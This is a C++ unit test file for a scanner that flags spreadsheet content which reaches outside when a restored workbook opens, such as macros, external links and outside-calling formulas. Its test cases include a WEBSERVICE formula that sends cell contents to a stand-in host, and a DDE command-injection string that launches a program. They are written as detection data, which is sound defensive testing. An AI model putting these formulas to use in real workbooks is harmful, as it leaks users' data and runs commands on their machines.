// The scan for content that runs or reaches outside once a restored workbook
// opens: which formulas count, and what a package with such content reports.
#include "morva/core/formats/sheets/restore/live_content.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "tests/core/formats/sheets/xlsx/writer/workbook_support.hpp"
#include "tests/support/files.hpp"

namespace morva::core::formats::sheets::restore {
namespace MORVA_TEST_FILE {

// The scan is pinned at two levels. Single formulas go straight to reaches_outside as a table of
// text and verdict, while whole packages are written to a scratch directory, opened again and
// handed to scan_live_content. The result is compared as one ordered vector, so the kind, sheet
// title, count and cell list of each finding must all match, as must the order between findings.
struct FormulaCase {
  const char* formula;
  bool outside;
};

class ReachesOutsideTest : public ::testing::TestWithParam<FormulaCase> {};

TEST_P(ReachesOutsideTest, Classifies) {
  EXPECT_EQ(reaches_outside(GetParam().formula), GetParam().outside) << GetParam().formula;
}

// A name counts in any letter case, behind the _xlfn. prefixes and with a space before its
// parenthesis. It does not count inside a string literal, in a table's brackets, as part of a
// longer name or without a parenthesis. HYPERLINK is inside when its target is a literal starting
// with #, and a bar is outside only when it stands beyond a literal.
INSTANTIATE_TEST_SUITE_P(
    Cases, ReachesOutsideTest,
    ::testing::Values(FormulaCase{"_xlfn.WEBSERVICE(\"https://x.example/?q=\"&A1)", true},
                      FormulaCase{"webservice (A1)", true},
                      FormulaCase{"=IMAGE(\"https://x.example/a.png\")", true},
                      FormulaCase{"_xlfn._xlws.IMAGE(B2)", true},
                      FormulaCase{"HYPERLINK(\"https://x.example/\"&A1,\"go\")", true},
                      FormulaCase{"HYPERLINK(\"#Sheet2!A1\",\"there\")", false},
                      FormulaCase{"HYPERLINK( \"#'My sheet'!B3\")", false},
                      FormulaCase{"RTD(\"prog.id\",,\"topic\")", true},
                      FormulaCase{"CUBEVALUE(\"conn\",A1)", true},
                      FormulaCase{"cmd|'/c calc'!A0", true}, FormulaCase{"SUM(A1:A9)", false},
                      FormulaCase{"COUNTIF(B:B,\"WEBSERVICE(|)\")", false},
                      FormulaCase{"\"say \"\"IMAGE(\"\"\"&A1", false},
                      FormulaCase{"MYIMAGE(A1)+IMAGES(A2)", false},
                      FormulaCase{"Table1[IMAGE]", false}, FormulaCase{"IMAGE", false}));

TEST(ScanLiveContentTest, CleanWorkbookHasNothing) {
  using namespace xlsx::testing;
  ::morva::testing::ScratchDir dir;
  const auto path = dir.path("clean.xlsx");
  write_package(path, workbook({worksheet("<row r=\"1\"><c r=\"A1\"><f>SUM(B1:B2)</f><v>3</v></c>"
                                          "<c r=\"B1\"><v>1</v></c></row>")}));
  auto sf = open_workbook(path);
  EXPECT_TRUE(scan_live_content(sf->package(), sf->structure(), {}).empty());
}

TEST(ScanLiveContentTest, ReportsMacrosLinksAndOutsideFormulas) {
  using namespace xlsx::testing;
  ::morva::testing::ScratchDir dir;
  const auto path = dir.path("live.xlsm");
  // Three formulas, two of which reach outside: C2 and D5. A2 holds 1+1 and must stay out of both
  // the count and the cell list.
  std::string cells =
      "<row r=\"2\"><c r=\"A2\"><f>1+1</f></c>"
      "<c r=\"C2\" t=\"str\"><f>_xlfn.WEBSERVICE(&quot;https://x.example/&quot;&amp;B2)</f>"
      "<v>x</v></c></row><row r=\"5\"><c r=\"D5\"><f>IMAGE(A1)</f></c></row>";
  Members members = workbook({worksheet(cells), worksheet("")});
  for (auto& [name, data] : members) {
    if (name == "xl/workbook.xml") {
      // The 9 is the length of the closing sheets tag, so the names land right behind it. Only
      // feed calls out; plain is a mere cell reference, which keeps the defined-name count at 1.
      data.replace(data.find("</sheets>") + 9, 0,
                   "<definedNames><definedName name=\"feed\">RTD(\"a\",,\"b\")</definedName>"
                   "<definedName name=\"plain\">Sheet1!$A$1</definedName></definedNames>");
    }
  }
  members.emplace_back("xl/vbaProject.bin", "binary");
  members.emplace_back("xl/externalLinks/externalLink1.xml", "<externalLink/>");
  // The relationships of a link are no second link: external_links is still expected with a count
  // of 1.
  members.emplace_back("xl/externalLinks/_rels/externalLink1.xml.rels", "<Relationships/>");
  members.emplace_back("xl/connections.xml", "<connections/>");
  members.emplace_back("customXml/item1.xml", "<x/>");
  write_package(path, members);
  auto sf = open_workbook(path);
  const std::vector<LiveFinding> found = scan_live_content(
      sf->package(), sf->structure(), {{"xl/worksheets/sheet1.xml", "Customers"}});
  // Order is part of the result: the macro part was added first but is reported third. Findings
  // about the whole workbook have an empty title, and the defined name's comes before the
  // worksheet's, whose title is taken from the map passed in.
  const std::vector<LiveFinding> expected = {
      {"external_links", "", 1, {}},
      {"connections", "", 1, {}},
      {"vba_code", "", 1, {}},
      {std::string(OUTSIDE_FORMULA), "", 1, {}},
      {std::string(OUTSIDE_FORMULA), "Customers", 2, {"C2", "D5"}},
  };
  EXPECT_EQ(found, expected);
}

}  // namespace MORVA_TEST_FILE
}  // namespace morva::core::formats::sheets::restore
